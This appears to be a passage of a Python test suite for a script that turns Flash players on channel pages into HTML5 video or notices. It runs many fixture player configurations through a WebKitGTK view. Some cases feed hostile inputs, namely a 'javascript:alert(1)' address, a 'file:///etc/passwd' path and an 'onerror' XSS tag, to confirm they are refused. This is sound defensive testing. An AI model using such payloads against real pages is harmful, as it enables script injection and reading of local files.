# SPDX-License-Identifier: GPL-3.0-or-later
"""The player page's script (assets/js000000.js) in the real browser engine:
a flash player whose configuration names a stream the engine plays becomes a
video element playing it, any other flash player becomes a notice with a
link to the channel's site (or the today's player the program found beside
it), and a video that fails or shows nothing becomes a notice with a retry
button. Nothing but a plain http or https address from the page is used,
and nothing is fetched that the page does not name as the stream.

Each player line is written into a player page exactly as the program writes
"TV.htm" (script line, style line, the line, CR LF after each), with the
script beside it, and loaded with the program's fragment (page=, video=,
frame=) into a WebKitGTK view of the browser area's size, in a window on a
virtual desktop, with the program's charset. The pages are served as the
program serves its own: under its scheme, registered as local, every
response with the program's content security policy (read from its header)
and "nosniff", so nothing of the channel's line runs; only the player script
does. The view reaches the web only through the loopback fixture site, whose
request log is the witness of what was fetched.

The engine runs in a child process (this file with --render), since GTK must
meet its X server when it is first imported. The child loads the pages one
after another and runs each page's steps: wait until the page shows what is
expected and the site has seen the expected requests, wait for a condition,
read the page, click at a point of the view as the user would, or change
what the site answers.
"""

import html.parser
import json
import os
import re
import shutil
import subprocess
import sys
import time
import unittest
import urllib.parse
import urllib.request

from bases import DesktopAndSiteTest
from fixture import SOURCE_DIR, site_module
from layout import PLAYER_PAGE_HEAD
from virtual_desktop import require_gi_python

SCRIPT = os.path.join(SOURCE_DIR, "assets", "js000000.js")
POLICY_HEADER = os.path.join(SOURCE_DIR, "platform", "web", "LocalPagePolicy.h")
LOCAL_SCHEME = "zirta"
DEMO_VIDEO = os.path.join(SOURCE_DIR, "tools", "fixture_site", "demo.webm")
FLASH = "application/x-shockwave-flash"
NOTICE_TEXT = "Этот канал показывает видео через Flash, который больше не поддерживается."
DEAD_TEXT = "Видео канала не загружается."
RETRY_TEXT = "Повторить"
LINK_TEXT = "Открыть сайт канала"
# The buttons that hand the stream to the user's own player, at the foot of
# a dead stream's notice, and of a flash notice whose stream is RTMP.
OWN_PLAYER_TEXTS = ["Открыть в своём плеере", "Копировать адрес потока"]
# The script's watch: a video without a frame (or progress) this long is dead.
WATCH_SECONDS = 15.0
RENDER_TIMEOUT = 30.0
PLAY_TIMEOUT = 30.0
# How far a video must have played before it counts as playing.
PLAYED_SECONDS = 1.0
# Where the retry button's centre is in a 590 x 330 notice at the page's
# top-left corner, as the script promises.
RETRY_POINT = (295, 165)
RETRY_SIZE = (120, 32)
# The player lines the program writes itself, spelled once for every test.
PLAYER_LINES = os.path.join(SOURCE_DIR, "tests", "fixtures", "player_lines.txt")


def player_line(kind, src):
    """The fixture's player line of `kind` ("video" or "frame") for the
    (HTML-escaped) address `src`."""
    with open(PLAYER_LINES, encoding="utf-8") as f:
        for line in f:
            if line.startswith(kind + " "):
                return line[len(kind) + 1:].rstrip("\r\n").replace("{address}", src)
    raise AssertionError("no %s line in %s" % (kind, PLAYER_LINES))


class _Attributes(html.parser.HTMLParser):
    def handle_starttag(self, tag, attrs):
        self.attributes = {name: value or "" for name, value in attrs}


def frame_attributes():
    """The attributes of the player line the program writes for a frame; its
    src is the player's."""
    parser = _Attributes()
    parser.feed(player_line("frame", ""))
    return dict(parser.attributes, src=None)


FRAME_ATTRIBUTES = frame_attributes()


def obj(attributes, inner=""):
    return '<object type="%s" %s>%s</object>' % (FLASH, attributes, inner)


def embed(attributes):
    return '<embed type="%s" %s>' % (FLASH, attributes)


def flashvars(value):
    return '<param name="flashvars" value="%s">' % value


def param(name, value):
    return '<param name="%s" value="%s">' % (name, value)


def program_video(src):
    """The player line the program writes for a stream it found itself."""
    return player_line("video", src)


def local_page_policy():
    """The policy the program sends with its local pages: the string
    literals (joined, as the compiler joins them) that LocalPagePolicy is
    initialised with."""
    with open(POLICY_HEADER, encoding="utf-8") as f:
        text = f.read()
    declaration = re.search(r"\bLocalPagePolicy\s*=((?:\s*\"(?:[^\"\\\n]|\\.)*\")+)\s*;", text)
    if declaration is None:
        raise AssertionError("no LocalPagePolicy string in %s" % POLICY_HEADER)
    return "".join(json.loads(literal) for literal in re.findall(r'"(?:[^"\\]|\\.)*"', declaration.group(1)))


def fragment(page=None, video=None, frame=None):
    """The fragment the program appends to the player page's address."""
    fields = [(k, v) for k, v in (("page", page), ("video", video), ("frame", frame)) if v is not None]
    return "&".join("%s=%s" % (k, urllib.parse.quote(v, safe="")) for k, v in fields)


def sample_site_line():
    """The player line the fixture site serves for its first channel."""
    page = site_module().channel_page("tv.example", 0).decode("utf-8")
    return next(line for line in page.split("\r\n") if '"%s"' % FLASH in line)


def channel(n):
    return "http://tv.example/ru/tv/channel-%d" % n


SWF = 'data="http://tv.example/player/player.swf" width="590" height="330"'
JW = 'data="http://tv.example/jw/player.swf" width="590" height="330"'
FP = 'data="http://tv.example/fp/flowplayer-3.2.7.swf" width="590" height="330"'
UPPOD = 'data="http://tv.example/uppod/uppod.swf" width="590" height="330"'
OSMF = 'data="http://tv.example/osmf/StrobeMediaPlayback.swf" width="590" height="330"'
FULL = (590, 330)
# The fixture site's stream.
DEMO = "http://tv.example/video/demo.webm"


def video(src, size=FULL):
    return ("video", src, size)


def notice(link, size=FULL):
    return ("notice", link, size)


def dead(link, size=FULL):
    return ("dead", link, size)


# name, player line, fragment, what the page then shows in document order,
# and every address the view asks the site for. What is shown:
#   ("video", stream, (width, height)): a video element playing the stream;
#   ("notice", link or None, size): the notice that nothing here plays;
#   ("dead", link or None, size): the notice of a video that failed;
#   ("frame", address, size): the program's kind of player page frame;
#   a tag name: an element of the page's own that stays.
# Every http address answers with headers and then nothing (the table's
# streams never fail, so what replaced the player stays in view); https
# ones go through the site's proxy, which refuses tunnels, so they show as
# a request for host:443 and a video that fails.
CASES = [
    # The stream named by the player's own address.
    ("m3u8 in object data", obj('data="http://cdn.example/live/ch1.m3u8" width="640" height="360"'), None,
     [video("http://cdn.example/live/ch1.m3u8", (640, 360))], ["http://cdn.example/live/ch1.m3u8"]),
    ("https mp4 with a query in embed src, its host refused",
     embed('src="https://cdn.example/a/b.mp4?token=x&amp;t=1" width="480" height="270"'), None,
     [dead("https://cdn.example/", (480, 270))], ["cdn.example:443"]),
    ("webm in param movie, upper-case name and extension",
     obj('width="320px" height="180px"', param("MOVIE", "http://cdn.example/ch/LIVE.WEBM")), None,
     [video("http://cdn.example/ch/LIVE.WEBM", (320, 180))], ["http://cdn.example/ch/LIVE.WEBM"]),
    ("the sample site's player line", sample_site_line(), fragment(channel(0)),
     [video("http://tv.example/video/demo.webm")], ["http://tv.example/video/demo.webm"]),

    # JW Player 4, 5 and 6.
    ("JW Player: http pseudo-streaming script keeps file playable",
     obj(JW, flashvars("file=http://media.example/jw/ch1.mp4&amp;streamer=http://media.example/xmoov.php"
                       "&amp;provider=http")), fragment(channel(1)),
     [video("http://media.example/jw/ch1.mp4")], ["http://media.example/jw/ch1.mp4"]),
    ("JW Player 4: root-relative file with type=video resolves against the page",
     obj(JW, flashvars("file=/streams/jw4.flv&amp;type=video")), fragment(channel(2)),
     [video("http://tv.example/streams/jw4.flv")], ["http://tv.example/streams/jw4.flv"]),
    ("JW Player 4: streamer=lighttpd keeps a relative file",
     obj(JW, flashvars("file=video/ch5.mp4&amp;streamer=lighttpd")), fragment(channel(3)),
     [video("http://tv.example/ru/tv/video/ch5.mp4")], ["http://tv.example/ru/tv/video/ch5.mp4"]),
    ("JW Player: file in the movie's query",
     obj('data="http://tv.example/jw/player.swf?file=http://media.example/jw/q.m3u8&amp;autostart=true"'), None,
     [video("http://media.example/jw/q.m3u8")], ["http://media.example/jw/q.m3u8"]),
    ("JW Player: playlistfile that is an HLS manifest",
     obj(JW, flashvars("playlistfile=http://media.example/jw/list.m3u8")), None,
     [video("http://media.example/jw/list.m3u8")], ["http://media.example/jw/list.m3u8"]),
    ("JW Player: the base param is the base",
     obj(JW, param("base", "http://static.example/media/") + flashvars("file=ch6.m3u8")), fragment(channel(4)),
     [video("http://static.example/media/ch6.m3u8")], ["http://static.example/media/ch6.m3u8"]),
    ("JW Player: base \".\" is the swf's folder",
     embed('src="http://tv.example/jw/player.swf" base="." flashvars="file=live/ch7.webm"'), fragment(channel(5)),
     [video("http://tv.example/jw/live/ch7.webm")], ["http://tv.example/jw/live/ch7.webm"]),
    ("JW Player: RTMP streamer, and a whole HLS address in another variable",
     obj(JW, flashvars("streamer=rtmp://live.example/app&amp;file=ch8&amp;hls.file=http://media.example/jw/ch8.m3u8")),
     fragment(channel(6)),
     [video("http://media.example/jw/ch8.m3u8")], ["http://media.example/jw/ch8.m3u8"]),

    # Flowplayer 3 (and 2): the configuration as JSON or a JavaScript object.
    ("Flowplayer: JSON config written with &quot;",
     obj(FP, flashvars("config={&quot;clip&quot;:{&quot;url&quot;:&quot;http://vod.example/fp/ch1.mp4&quot;,"
                       "&quot;autoPlay&quot;:true}}")), None,
     [video("http://vod.example/fp/ch1.mp4")], ["http://vod.example/fp/ch1.mp4"]),
    ("Flowplayer: JavaScript-style config, baseUrl and a relative url",
     obj(FP, flashvars("config={clip:{baseUrl:'http://vod.example/fp',url:'ch2.flv',},}")), None,
     [video("http://vod.example/fp/ch2.flv")], ["http://vod.example/fp/ch2.flv"]),
    ("Flowplayer: config in the movie's query, url relative to the page",
     obj("data=\"http://tv.example/fp/flowplayer.swf?config={'clip':{'url':'/hls/fp3.m3u8'}}\""), fragment(channel(7)),
     [video("http://tv.example/hls/fp3.m3u8")], ["http://tv.example/hls/fp3.m3u8"]),
    ("Flowplayer: a splash picture first in the playlist",
     obj(FP, flashvars("config={'playlist':[{'url':'http://vod.example/fp/splash.jpg'},"
                       "{'url':'http://vod.example/fp/ch4.mp4','autoPlay':false}]}")), None,
     [video("http://vod.example/fp/ch4.mp4")], ["http://vod.example/fp/ch4.mp4"]),
    ("Flowplayer: markup encoded twice",
     obj(FP, flashvars("config={&amp;quot;clip&amp;quot;:{&amp;quot;url&amp;quot;:"
                       "&amp;quot;http://vod.example/fp/ch5.m3u8&amp;quot;}}")), None,
     [video("http://vod.example/fp/ch5.m3u8")], ["http://vod.example/fp/ch5.m3u8"]),
    ("Flowplayer: percent-encoded config",
     obj(FP, flashvars("config=%7B%22clip%22%3A%7B%22url%22%3A%22http%3A%2F%2Fvod.example%2Ffp%2Fch6.mp4"
                       "%3Fa%3D1%26b%3D2%22%7D%7D")), None,
     [video("http://vod.example/fp/ch6.mp4?a=1&b=2")], ["http://vod.example/fp/ch6.mp4?a=1&b=2"]),
    ("Flowplayer: a raw & inside the JSON config",
     obj(FP, flashvars("config={&quot;clip&quot;:{&quot;url&quot;:&quot;http://vod.example/fp/ch7.mp4?a=1&amp;b=2"
                       "&quot;}}&amp;w=1")), None,
     [video("http://vod.example/fp/ch7.mp4?a=1&b=2")], ["http://vod.example/fp/ch7.mp4?a=1&b=2"]),

    # Uppod.
    ("Uppod: file with m=video and a style file",
     obj(UPPOD, flashvars("m=video&amp;st=http://tv.example/uppod/video.txt"
                          "&amp;file=http://media.example/uppod/ch1.m3u8")), None,
     [video("http://media.example/uppod/ch1.m3u8")], ["http://media.example/uppod/ch1.m3u8"]),
    ("Uppod: root-relative file in the movie's query, embed nested in an IE object",
     '<object classid="clsid:D27CDB6E-AE6D-11cf-96B8-444553540000" width="600" height="340">'
     + param("movie", "http://tv.example/uppod.swf?st=1&amp;file=/streams/ch2.m3u8")
     + embed('src="http://tv.example/uppod.swf" width="600" height="340"') + "</object>", fragment(channel(8)),
     [video("http://tv.example/streams/ch2.m3u8", (600, 340))], ["http://tv.example/streams/ch2.m3u8"]),
    ("Uppod: alternatives joined by \"or\"",
     obj(UPPOD, flashvars("m=video&amp;file=http://media.example/uppod/ch3.webm or http://media.example/uppod/ch3.mp4")),
     None, [video("http://media.example/uppod/ch3.webm")], ["http://media.example/uppod/ch3.webm"]),

    # Strobe Media Playback, OSMF, GrindPlayer; Video.js's flash tech.
    ("Strobe: percent-encoded src with the HLS plugin",
     obj(OSMF, flashvars("src=http%3A%2F%2Fmedia.example%2Fosmf%2Fch1.m3u8&amp;plugin_hls="
                         "http://tv.example/osmf/flashlsOSMF.swf&amp;streamType=live&amp;autoPlay=true")), None,
     [video("http://media.example/osmf/ch1.m3u8")], ["http://media.example/osmf/ch1.m3u8"]),
    ("GrindPlayer: plain src in an embed",
     embed('src="http://tv.example/grind/GrindPlayer.swf" flashvars="src=http://media.example/grind/ch2.mp4'
           '&amp;autoPlay=true" width="640" height="360"'), None,
     [video("http://media.example/grind/ch2.mp4", (640, 360))], ["http://media.example/grind/ch2.mp4"]),
    ("Video.js flash tech: percent-encoded src",
     obj('data="http://tv.example/vjs/video-js.swf" width="640" height="360"',
         flashvars("readyFunction=videojs.Flash.onReady&amp;eventProxyFunction=videojs.Flash.onEvent"
                   "&amp;errorEventProxyFunction=videojs.Flash.onError&amp;autoplay=true&amp;preload=auto"
                   "&amp;loop=false&amp;muted=false&amp;src=http%3A%2F%2Fmedia.example%2Fvjs%2Fch1.mp4")), None,
     [video("http://media.example/vjs/ch1.mp4", (640, 360))], ["http://media.example/vjs/ch1.mp4"]),

    # MoxiePlayer and Dreamweaver's FLV player.
    ("MoxiePlayer: url written with &#47;",
     obj('data="http://tv.example/tinymce/moxieplayer.swf"',
         flashvars("url=http:&#47;&#47;media.example&#47;moxie&#47;ch1.mp4&amp;poster=&#47;img&#47;p.jpg")), None,
     [video("http://media.example/moxie/ch1.mp4")], ["http://media.example/moxie/ch1.mp4"]),
    ("MoxiePlayer: entities encoded twice",
     obj('data="http://tv.example/tinymce/moxieplayer.swf"',
         flashvars("url=http:&amp;#47;&amp;#47;media.example&amp;#47;moxie&amp;#47;ch2.mp4")), None,
     [video("http://media.example/moxie/ch2.mp4")], ["http://media.example/moxie/ch2.mp4"]),
    ("Dreamweaver FLV player: streamName without its .flv",
     '<object classid="clsid:D27CDB6E-AE6D-11cf-96B8-444553540000" width="488" height="326" id="FLVPlayer">'
     + param("movie", "FLVPlayer_Progressive.swf") + param("salign", "lt")
     + param("FlashVars", "&amp;MM_ComponentVersion=1&amp;skinName=Clear_Skin_1&amp;streamName=videos/ch1"
             "&amp;autoPlay=true&amp;autoRewind=false") + "</object>",
     fragment("http://tv.example/dw/index.html"),
     [video("http://tv.example/dw/videos/ch1.flv", (488, 326))], ["http://tv.example/dw/videos/ch1.flv"]),

    # Other stream variables and kinds.
    ("flashvars src=, percent-encoded", obj(SWF, flashvars("src=http%3A%2F%2Fcdn.example%2Fhls%2Findex.m3u8&amp;autoplay=1")),
     None, [video("http://cdn.example/hls/index.m3u8")], ["http://cdn.example/hls/index.m3u8"]),
    ("stream= a whole address without an extension", obj(SWF, flashvars("skin=dark&amp;stream=http://live.example/channel/7")),
     None, [video("http://live.example/channel/7")], ["http://live.example/channel/7"]),
    ("file= a whole address of a script", obj(SWF, flashvars("file=http://live.example/get.php?ch=3")),
     None, [video("http://live.example/get.php?ch=3")], ["http://live.example/get.php?ch=3"]),
    ("embed flashvars attribute, webm with a query",
     embed('src="http://tv.example/p.swf" flashvars="file=http://tv.example/v/ch.webm?start=0"'), None,
     [video("http://tv.example/v/ch.webm?start=0")], ["http://tv.example/v/ch.webm?start=0"]),
    ("another flashvar holding a stream address", obj(SWF, flashvars("hls=http://cdn.example/hd.m3u8&amp;title=x")),
     None, [video("http://cdn.example/hd.m3u8")], ["http://cdn.example/hd.m3u8"]),
    ("DASH manifest in src", obj(SWF, flashvars("src=http://cdn.example/dash/ch.mpd")),
     None, [video("http://cdn.example/dash/ch.mpd")], ["http://cdn.example/dash/ch.mpd"]),
    ("f4v in file", obj(SWF, flashvars("file=http://cdn.example/vod/ch.f4v")),
     None, [video("http://cdn.example/vod/ch.f4v")], ["http://cdn.example/vod/ch.f4v"]),
    ("mov in url", obj(SWF, flashvars("url=http://cdn.example/vod/ch.mov")),
     None, [video("http://cdn.example/vod/ch.mov")], ["http://cdn.example/vod/ch.mov"]),
    ("object without a type, its swf in a movie param, with a nested embed",
     '<object width="425" height="344">' + param("movie", "http://tv.example/old/player.swf?file=http://media.example/old/ch1.flv")
     + param("allowFullScreen", "true") + '<embed src="http://tv.example/old/player.swf?file=http://media.example/old/ch1.flv" '
     'type="application/x-shockwave-flash" width="425" height="344"></embed></object>', None,
     [video("http://media.example/old/ch1.flv", (425, 344))], ["http://media.example/old/ch1.flv"]),
    ("protocol-relative stream takes the page's scheme",
     obj('data="http://tv.example/p.swf"', flashvars("file=//cdn.example/s.mp4")), fragment("https://tv.example/ru/tv/channel-9"),
     [dead("https://tv.example/ru/tv/channel-9")], ["cdn.example:443"]),
    ("player wrapped in the page's own markup", '<div class="player">' + obj(SWF, flashvars("file=http://cdn.example/w.mp4")) + "</div>",
     None, ["div", video("http://cdn.example/w.mp4")], ["http://cdn.example/w.mp4"]),

    # Players the line's scripts would have built, read from the scripts'
    # text: none of the line's script runs under the page's policy.
    ("document.write of a literal embed",
     "<script type=\"text/javascript\">document.write('" + embed(
         'src="http://tv.example/jw/player.swf" width="590" height="330" '
         'flashvars="file=http://tv.example/video/demo.webm&autostart=true"') + "');</script>", None,
     [video(DEMO)], [DEMO]),
    ("document.writeln of concatenated literals over several calls",
     "<script>document.writeln('<object type=\"" + FLASH + "\" data=\"/jw/' + 'player.swf\" width=\"' + 480"
     " + '\" height=\"270\">'); document.writeln('<param name=\"flashvars\" value=\"file=' + '../../video/'"
     " + \"demo.webm\" + '&amp;autostart=true\">'); document.writeln('<\\/object>'); // it's flash</script>",
     fragment(channel(50)), [video(DEMO, (480, 270))], [DEMO]),
    ("swfobject.embedSWF, flashvars an object literal",
     '<script type="text/javascript" src="http://tv.example/js/swfobject.js"></script>'
     '<div id="tvplayer"><a href="http://www.adobe.com/go/getflashplayer">Flash</a></div>'
     '<script type="text/javascript">swfobject.embedSWF("http://tv.example/jw/player.swf", "tvplayer", "640", "360",'
     ' "9.0.0", false, {file: "http://tv.example/video/demo.webm", autostart: true, \'skin\': "/skins/dark.zip",},'
     ' {allowfullscreen: "true", wmode: "opaque"}, {id: "tv"});</script>', None,
     [video(DEMO, (640, 360)), "script"], [DEMO]),
    ("swfobject.embedSWF, flashvars a string among the params",
     "<div id='p'></div><script>swfobject.embedSWF('/uppod/uppod.swf', 'p', 600, 340, '10', '/expressInstall.swf',"
     " {}, {bgcolor: '#000000', flashvars: 'm=video&file=/video/demo.webm'})</script>", fragment(channel(51)),
     [video(DEMO, (600, 340)), "script"], [DEMO]),
    ("swfobject.embedSWF in place of a literal player written as its alternative content",
     '<div id="alt">' + obj(SWF, flashvars("streamer=rtmp://live.example/app&amp;file=ch")) + "</div>"
     "<script>swfobject.embedSWF('http://tv.example/player/player.swf', 'alt', '590', '330', '9', false,"
     " 'file=http%3A%2F%2Ftv.example%2Fvideo%2Fdemo.webm')</script>", None,
     [video(DEMO), "script"], [DEMO]),
    ("SWFObject with addParam and addVariable",
     '<div id="flashcontent">Flash</div><script type="text/javascript">'
     'var so = new SWFObject("http://tv.example/fp/player.swf", "mpl", "590", "330", "9", "#000000");'
     ' so.addParam("allowfullscreen", "true"); so.addVariable("file", "http://tv.example/video/demo.webm");'
     ' so.addVariable("autostart", "true"); so.write("flashcontent");</script>', None,
     ["div", video(DEMO), "script"], [DEMO]),
    ("JW Player's set-up naming its flash player",
     '<div id="container">...</div><script>jwplayer("container").setup({flashplayer: "/jwplayer/player.swf",'
     ' file: "/video/demo.webm", height: 330, width: 590, provider: "http"});</script>', fragment(channel(52)),
     [video(DEMO), "script"], [DEMO]),
    ("Flowplayer's set-up with its configuration",
     "<a id=\"player\"></a><script>flowplayer(\"player\", \"http://tv.example/fp/flowplayer-3.2.7.swf\","
     " {clip: {url: 'http://tv.example/video/demo.webm', autoPlay: true}, plugins: {controls: null}});</script>", None,
     ["a", video(DEMO), "script"], [DEMO]),
    ("innerHTML of an element set to a literal embed",
     "<div id=\"tv\"></div><script>document.getElementById(\"tv\").innerHTML = '<embed src=\"http://tv.example/p.swf\""
     " flashvars=\"file=http://tv.example/video/demo.webm\" width=\"400\" height=\"300\">'</script>", None,
     ["div", video(DEMO, (400, 300)), "script"], [DEMO]),
    # What a script computes is not known: the player names no stream, and
    # no address half known is asked for.
    ("document.write with the stream's name in a variable",
     "<script>var name = 'demo'; document.write('" + embed(
         'src="http://tv.example/jw/player.swf" width="590" height="330" '
         'flashvars="autostart=true&file=http://tv.example/video/\' + name + \'.webm"') + "');</script>",
     fragment(channel(53)), [notice(channel(53))], []),
    ("document.write with the address built by a function call",
     "<script>document.write('<embed type=\"" + FLASH + "\" src=\"http://tv.example/jw/player.swf\" flashvars=\"file='"
     " + streamOf('demo.webm') + '\">')</script>", None, [notice("http://tv.example/")], []),
    ("document.write of a template with a substitution",
     "<script>document.write(`<embed type=\"" + FLASH + "\" src=\"http://tv.example/p.swf\""
     " flashvars=\"file=${base}/demo.webm\">`)</script>", fragment(channel(54)), [notice(channel(54))], []),
    ("swfobject.embedSWF with the file built by a function call",
     '<div id="p"></div><script>swfobject.embedSWF("http://tv.example/jw/player.swf", "p", "590", "330", "9", false,'
     ' {file: streamOf("demo"), autostart: true});</script>', None, [notice("http://tv.example/"), "script"], []),
    ("SWFObject with the address in a variable",
     '<div id="fc"></div><script>var f = "http://tv.example/video/demo.webm";'
     ' var so = new SWFObject("http://tv.example/fp/player.swf", "mpl", "590", "330", "9");'
     ' so.addVariable("file", f); so.write("fc");</script>', fragment(channel(55)),
     ["div", notice(channel(55)), "script"], []),
    # Not a player set-up at all.
    ("a script of another type",
     "<div id=\"tv\"></div><script type=\"text/template\">document.getElementById('tv').innerHTML = '" + embed(
         'src="http://tv.example/p.swf" flashvars="file=http://tv.example/video/demo.webm"') + "'</script>", None,
     ["div", "script"], []),
    ("JW Player's set-up with no flash about it",
     '<div id="c"></div><script>jwplayer("c").setup({file: "http://tv.example/video/demo.webm"});</script>', None,
     ["div", "script"], []),

    # Named, but nothing the engine plays: nothing is fetched.
    ("JW Player: an RTMP streamer makes file a name on the server",
     obj(JW, flashvars("streamer=rtmp://live.example/app&amp;file=ch1.flv")), fragment(channel(30)),
     [notice(channel(30))], []),
    ("JW Player: an RTMPT streamer with a whole web address in file",
     obj(JW, flashvars("streamer=rtmpt://live.example:80/app&amp;file=http://media.example/jw/rtmpt.mp4")), None,
     [notice("http://tv.example/")], []),
    ("JW Player: provider=rtmp",
     obj(JW, flashvars("file=ch2.mp4&amp;provider=rtmp&amp;streamer=live.example/app")), fragment(channel(31)),
     [notice(channel(31))], []),
    ("JW Player: RTMP load balancing", obj(JW, flashvars("file=http://media.example/jw/lb/ch4.mp4&amp;rtmp.loadbalance=true")),
     None, [notice("http://tv.example/")], []),
    ("JW Player: playlistfile is an external playlist", obj(JW, flashvars("playlistfile=http://media.example/jw/playlist.xml")),
     None, [notice("http://tv.example/")], []),
    ("JW Player: file naming a relative XML playlist", obj(JW, flashvars("file=playlist.xml")), fragment(channel(32)),
     [notice(channel(32))], []),
    ("JW Player: YouTube provider", obj(JW, flashvars("file=http://www.youtube.com/watch?v=abc&amp;provider=youtube")),
     None, [notice("http://tv.example/")], []),
    ("Strobe: HDS manifest", obj(OSMF, flashvars("src=http%3A%2F%2Fmedia.example%2Fhds%2Fch1.f4m&amp;streamType=live")),
     None, [notice("http://tv.example/")], []),
    ("Smooth Streaming manifest", obj(OSMF, flashvars("src=http://media.example/ss/ch1.ism/Manifest")),
     None, [notice("http://tv.example/")], []),
    ("ids only", obj(SWF, flashvars("video_id=48213&amp;file=48213&amp;channel=ntv")), fragment(channel(33)),
     [notice(channel(33))], []),
    ("Uppod: encoded strings starting with #", obj(UPPOD, flashvars("m=video&amp;file=#0a7f3b27c6e1d2f58a&amp;st=#4c2f77a9")),
     fragment(channel(34)), [notice(channel(34))], []),
    ("Uppod: an encoded string without #", obj(UPPOD, flashvars("file=vNzYXcCvbGkdnRHZqS2lvWXNhM1VhcU02S1RWRUx6")),
     fragment(channel(35)), [notice(channel(35))], []),
    ("Uppod: pl= is a playlist file", obj(UPPOD, flashvars("pl=http://tv.example/uppod/playlist.txt&amp;m=video")),
     None, [notice("http://tv.example/")], []),
    ("Flowplayer: a playlist of pictures only",
     obj(FP, flashvars("config={'playlist':['http://vod.example/fp/splash.png',{'url':'http://vod.example/fp/logo.gif'}]}")),
     None, [notice("http://tv.example/")], []),
    ("Flowplayer: RTMP provider",
     obj(FP, flashvars("config={'clip':{'url':'ch9.flv','provider':'rtmp','live':true},'plugins':{'rtmp':"
                       "{'url':'flowplayer.rtmp-3.2.3.swf','netConnectionUrl':'rtmp://live.example/live'}}}")),
     fragment(channel(36)), [notice(channel(36))], []),
    ("Flowplayer: RTMP plugin under a name of its own",
     obj(FP, flashvars("config={&quot;clip&quot;:{&quot;provider&quot;:&quot;cdn&quot;,&quot;url&quot;:"
                       "&quot;ch10.mp4&quot;},&quot;plugins&quot;:{&quot;cdn&quot;:{&quot;url&quot;:&quot;cdn.swf"
                       "&quot;,&quot;netConnectionUrl&quot;:&quot;rtmpe://live.example/vod&quot;}}}")),
     fragment(channel(37)), [notice(channel(37))], []),
    ("Flowplayer: config= naming an external configuration file",
     obj(FP, flashvars("config=http://tv.example/fp/config.js")), None, [notice("http://tv.example/")], []),
    ("Flowplayer 2: streamingServerURL",
     obj(FP, flashvars("config={videoFile: 'ch11.flv', streamingServerURL: 'rtmp://live.example/fp2'}")),
     fragment(channel(38)), [notice(channel(38))], []),
    ("Video.js flash tech: RTMP connection and stream",
     obj('data="http://tv.example/vjs/video-js.swf"',
         flashvars("readyFunction=videojs.Flash.onReady&amp;rtmpConnection=rtmp%3A%2F%2Flive.example%2Fvod"
                   "&amp;rtmpStream=mp4%3Ach1.mp4")), None, [notice("http://tv.example/")], []),
    ("swf file named as the stream", obj(SWF, flashvars("file=http://media.example/intro.swf")),
     None, [notice("http://tv.example/")], []),

    # Addresses that are not plain web addresses are never used.
    ("javascript: stream", obj(SWF, flashvars("file=javascript:alert(1)//x.mp4")),
     None, [notice("http://tv.example/")], []),
    ("file: stream", obj(SWF, flashvars("file=file:///etc/passwd.mp4")),
     None, [notice("http://tv.example/")], []),
    ("file: address as the object itself", obj('data="file:///tmp/video.webm" width="400" height="300"'),
     None, [notice(None, (400, 300))], []),
    ("data: stream", obj(SWF, flashvars("src=data:video/mp4;base64,AAAA")),
     None, [notice("http://tv.example/")], []),
    ("rtmp stream", obj(SWF, flashvars("file=rtmp://live.example/app/stream&amp;streamer=x")),
     None, [notice("http://tv.example/")], []),
    # Relative addresses resolve against the page alone: never the swf's
    # address, never the player page's own file: address.
    ("relative stream and no page", obj(SWF, flashvars("file=../video/demo.webm")),
     None, [notice("http://tv.example/")], []),
    ("relative stream, relative swf and no page", obj('data="player.swf"', flashvars("file=video.mp4")),
     None, [notice(None)], []),

    # No stream at all.
    ("no stream: notice with the swf's site", obj(SWF, flashvars("title=Channel&amp;autostart=true")),
     None, [notice("http://tv.example/")], []),
    ("no stream: notice with the channel page", obj(SWF, flashvars("title=Channel&amp;autostart=true")),
     fragment(channel(39)), [notice(channel(39))], []),
    ("no stream on another port", obj('data="https://player.example:8443/a/b/p.swf?v=2" width="100%" height="100%"'),
     None, [notice("https://player.example:8443/")], []),
    ("no address at all", obj('width="300" height="200"'), None, [notice(None, (300, 200))], []),

    # The today's player the program found beside a flash player that
    # names no stream.
    ("RTMP player, the page's own video given",
     obj(JW, flashvars("streamer=rtmp://live.example/app&amp;file=ch")),
     fragment(channel(40), video="http://media.example/today/ch1.m3u8"),
     [video("http://media.example/today/ch1.m3u8")], ["http://media.example/today/ch1.m3u8"]),
    ("RTMP player, the page's own player page given",
     obj('data="http://tv.example/jw/player.swf" width="640" height="360"', flashvars("streamer=rtmp://live.example/app&amp;file=ch")),
     fragment(channel(41), frame="http://player.example/embed/7?autoplay=1&x=<b>"),
     [("frame", "http://player.example/embed/7?autoplay=1&x=%3Cb%3E", FULL)],
     ["http://player.example/embed/7?autoplay=1&x=%3Cb%3E"]),
    ("a flash stream wins over the page's own video",
     obj(SWF, flashvars("file=http://media.example/flash/ch2.mp4")),
     fragment(channel(42), video="http://media.example/today/ch2.m3u8"),
     [video("http://media.example/flash/ch2.mp4")], ["http://media.example/flash/ch2.mp4"]),
    ("the page's own player page not a web address",
     obj(SWF, flashvars("title=x")), fragment(channel(43), frame="javascript:alert(1)"),
     [notice(channel(43))], []),
    ("the page's own video not a whole address",
     obj(SWF, flashvars("title=x")), fragment(channel(44), video="today/ch.m3u8"),
     [notice(channel(44))], []),

    # Each player on its own.
    ("two players, one with a stream",
     obj(SWF, flashvars("title=a")) + embed('src="http://cdn.example/two.mp4" width="200" height="100"'), None,
     [notice("http://tv.example/"), video("http://cdn.example/two.mp4", (200, 100))], ["http://cdn.example/two.mp4"]),
    # Markup in the page's strings stays text: only the stream's address is
    # used, escaped as an address.
    ("markup in a stream value", obj(SWF, flashvars("file=http://cdn.example/&lt;b&gt;x&lt;/b&gt;.mp4")),
     None, [video("http://cdn.example/%3Cb%3Ex%3C/b%3E.mp4")], ["http://cdn.example/%3Cb%3Ex%3C/b%3E.mp4"]),
    ("markup in a value that names no stream",
     obj(SWF, flashvars("title=&lt;img src=x onerror=alert(1)&gt;&amp;file=rtmp://x/y")),
     None, [notice("http://tv.example/")], []),
    # What is no flash player is left alone, like the program's own notice.
    ("no flash element", '<div style="color:red">Плеер этого канала не найден</div><!-- "%s" -->' % FLASH,
     None, ["div"], []),
]

# What the page shows, read back by the engine: the videos, frames and
# notices and every other element of the body, in document order.
PROBE = r"""
(() => {
  // Nothing is there to read until the script has had the whole page.
  if (document.readyState === 'loading') return JSON.stringify({shown: [], flash: -1});
  const texts = %s;
  const kinds = new Map();
  const walker = document.createTreeWalker(document.body, NodeFilter.SHOW_TEXT);
  while (walker.nextNode()) {
    const data = walker.currentNode.data;
    if (data.includes(texts.notice)) kinds.set(walker.currentNode.parentElement.closest('div'), 'notice');
